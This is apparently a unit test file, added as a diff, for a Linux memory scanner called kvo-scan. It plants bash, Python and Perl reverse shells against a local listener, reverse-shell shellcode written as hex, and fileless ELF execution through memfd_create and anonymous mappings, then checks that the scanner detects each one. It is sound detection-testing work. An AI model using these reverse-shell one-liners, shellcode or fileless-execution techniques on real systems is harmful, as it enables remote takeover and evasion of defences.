@@ -1,0 +1,153 @@
+"""Linux threats as live processes hold them, found by kvo-scan with the
+installed rules: reverse shells of bash, perl and Python connected to a
+listener of this test (the interpreter that started the shell keeps its
+text), x86-64 shellcode in an executable anonymous mapping, and ELF images
+without a file (a process running from a memfd, an image copied into an
+anonymous mapping). The same ELF bytes in an ordinary heap buffer and an
+ordinary process running from its file are not reported.
+
+Every planted process carries KVO_PLANTED=1 in its environment, so that the
+machine-wide check of test_rules_self.py leaves it out when run alongside.
+Payload bytes are put together inside the child from hex text, so that this
+test's own memory holds no copy of them."""
+
+import json
+import os
+import shutil
+import socket
+import subprocess
+import sys
+import unittest
+
+sys.path.insert(0, os.path.dirname(os.path.abspath(__file__)))
+import harness  # noqa: E402
+
+PERL = shutil.which("perl")
+SLEEP = shutil.which("sleep")
+
+# execve /bin/sh after socket, connect and a dup2 loop (x86-64, never run).
+REVERSE_STUB_HEX = ("6a2958996a025f6a015e0f05489748b90200115c7f00000151"
+                    "4889e66a105a6a2a580f056a035e48ffce6a21580f0575f6"
+                    "6a3b589948bb2f62696e2f736800534889e752574889e60f05")
+SHELLCODE_HOLDER = ("import mmap, sys, time\n"
+                    "m = mmap.mmap(-1, 8192, prot=mmap.PROT_READ | mmap.PROT_WRITE | mmap.PROT_EXEC)\n"
+                    "m.seek(1000); m.write(bytes.fromhex(sys.argv[1]))\n"
+                    "print('ready', flush=True); time.sleep(600)\n")
+ELF_COPY = ("import mmap, sys, time\n"
+            "data = open(sys.argv[1], 'rb').read()\n"
+            "m = mmap.mmap(-1, len(data) + 4096)\n"
+            "m.write(data)\n"
+            "print('ready', flush=True); time.sleep(600)\n")
+ELF_IN_HEAP = ("import sys, time\n"
+               "data = open(sys.argv[1], 'rb').read()\n"
+               "print('ready', flush=True); time.sleep(600)\n")
+MEMFD_EXEC = ("import os, sys\n"
+              "fd = os.memfd_create('payload', 0)\n"
+              "os.write(fd, open(sys.argv[1], 'rb').read())\n"
+              "os.execv('/proc/self/fd/%d' % fd, ['payload', '600'])\n")
+
+
+class LinuxThreats(unittest.TestCase):
+    @classmethod
+    def setUpClass(cls):
+        cls.tree = harness.Tree("rules_linux")
+
+    @classmethod
+    def tearDownClass(cls):
+        cls.tree.cleanup()
+
+    def setUp(self):
+        self.children = []
+        self.addCleanup(self.stop_children)
+
+    def stop_children(self):
+        for p in self.children:
+            p.kill()
+            p.wait()
+            if p.stdout:
+                p.stdout.close()
+
+    def start(self, cmd, ready=True):
+        p = subprocess.Popen(cmd, stdin=subprocess.DEVNULL, stderr=subprocess.DEVNULL,
+                             stdout=subprocess.PIPE if ready else subprocess.DEVNULL, text=True,
+                             env=dict(os.environ, KVO_PLANTED="1"))
+        self.children.append(p)
+        if ready:
+            self.assertEqual(p.stdout.readline().strip(), "ready", cmd)
+        return p
+
+    def scan(self, pid):
+        done = subprocess.run([self.tree.file("bin/kvo-scan"), "--json", "--no-throttle", str(pid)],
+                              capture_output=True, text=True, timeout=harness.DEADLINE_S * 5)
+        ids = {json.loads(line)["rule_id"] for line in done.stdout.splitlines() if line.strip()}
+        return done.returncode, ids, done.stdout + done.stderr
+
+    def assert_found(self, pid, rule):
+        status, ids, text = self.scan(pid)
+        self.assertEqual(status, 1, text)
+        self.assertIn(rule, ids, text)
+
+    def test_reverse_shells_connected_to_a_listener(self):
+        listener = socket.socket()
+        self.addCleanup(listener.close)
+        listener.bind(("127.0.0.1", 0))
+        listener.listen(8)
+        listener.settimeout(harness.DEADLINE_S)
+        port = listener.getsockname()[1]
+        cases = [
+            ("bash", ["bash", "-c", "bash -i >& /dev/tcp/127.0.0.1/%d 0>&1; exit 0" % port],
+             "KVO-REVSHELL-BASH-0001"),
+            ("python", [sys.executable, "-c",
+                        "import socket,os,pty;s=socket.socket(socket.AF_INET,socket.SOCK_STREAM);"
+                        "s.connect((\"127.0.0.1\",%d));os.dup2(s.fileno(),0); os.dup2(s.fileno(),1);"
+                        "os.dup2(s.fileno(),2);pty.spawn(\"/bin/sh\")" % port],
+             "KVO-WEBSHELL-PY-0002"),
+        ]
+        if PERL:
+            cases.append(("perl", [PERL, "-e",
+                                   "use Socket;$i=\"127.0.0.1\";$p=%d;socket(S,PF_INET,SOCK_STREAM,"
+                                   "getprotobyname(\"tcp\"));if(connect(S,sockaddr_in($p,inet_aton($i)))){"
+                                   "open(STDIN,\">&S\");open(STDOUT,\">&S\");open(STDERR,\">&S\");"
+                                   "system(\"/bin/sh -i\");};" % port],
+                          "KVO-REVSHELL-PERL-0001"))
+        for name, cmd, rule in cases:
+            with self.subTest(shell=name):
+                p = self.start(cmd, ready=False)
+                conn, _ = listener.accept()
+                self.addCleanup(conn.close)
+                # The shell is up once it prompts or answers on the connection.
+                conn.sendall(b"echo up\n")
+                conn.settimeout(harness.DEADLINE_S)
+                got = b""
+                while b"up" not in got:
+                    chunk = conn.recv(4096)
+                    if not chunk:
+                        break
+                    got += chunk
+                self.assert_found(p.pid, rule)
+
+    def test_shellcode_in_an_executable_anonymous_mapping(self):
+        p = self.start([sys.executable, "-c", SHELLCODE_HOLDER, REVERSE_STUB_HEX])
+        status, ids, text = self.scan(p.pid)
+        self.assertEqual(status, 1, text)
+        self.assertTrue({"KVO-SHELLCODE-X64-0001", "KVO-SHELLCODE-X64-0002"} <= ids, text)
+
+    def test_elf_images_without_a_file(self):
+        memfd = self.start([sys.executable, "-c", MEMFD_EXEC, SLEEP], ready=False)
+        self.assertTrue(harness.wait_until(
+            lambda: os.readlink("/proc/%d/exe" % memfd.pid).startswith("/memfd:payload")))
+        self.assert_found(memfd.pid, "KVO-FILELESS-ELF-0001")
+        copy = self.start([sys.executable, "-c", ELF_COPY, SLEEP])
+        self.assert_found(copy.pid, "KVO-FILELESS-ELF-0001")
+
+    def test_elf_bytes_in_a_heap_buffer_and_a_binary_run_from_its_file_are_not_reported(self):
+        heap = self.start([sys.executable, "-c", ELF_IN_HEAP, SLEEP])
+        plain = self.start([SLEEP, "600"], ready=False)
+        self.assertTrue(harness.wait_until(lambda: os.readlink("/proc/%d/exe" % plain.pid) == os.path.realpath(SLEEP)))
+        for p in (heap, plain):
+            status, ids, text = self.scan(p.pid)
+            self.assertEqual((status, ids), (0, set()), text)
+
+
+if __name__ == "__main__":
+    unittest.main()
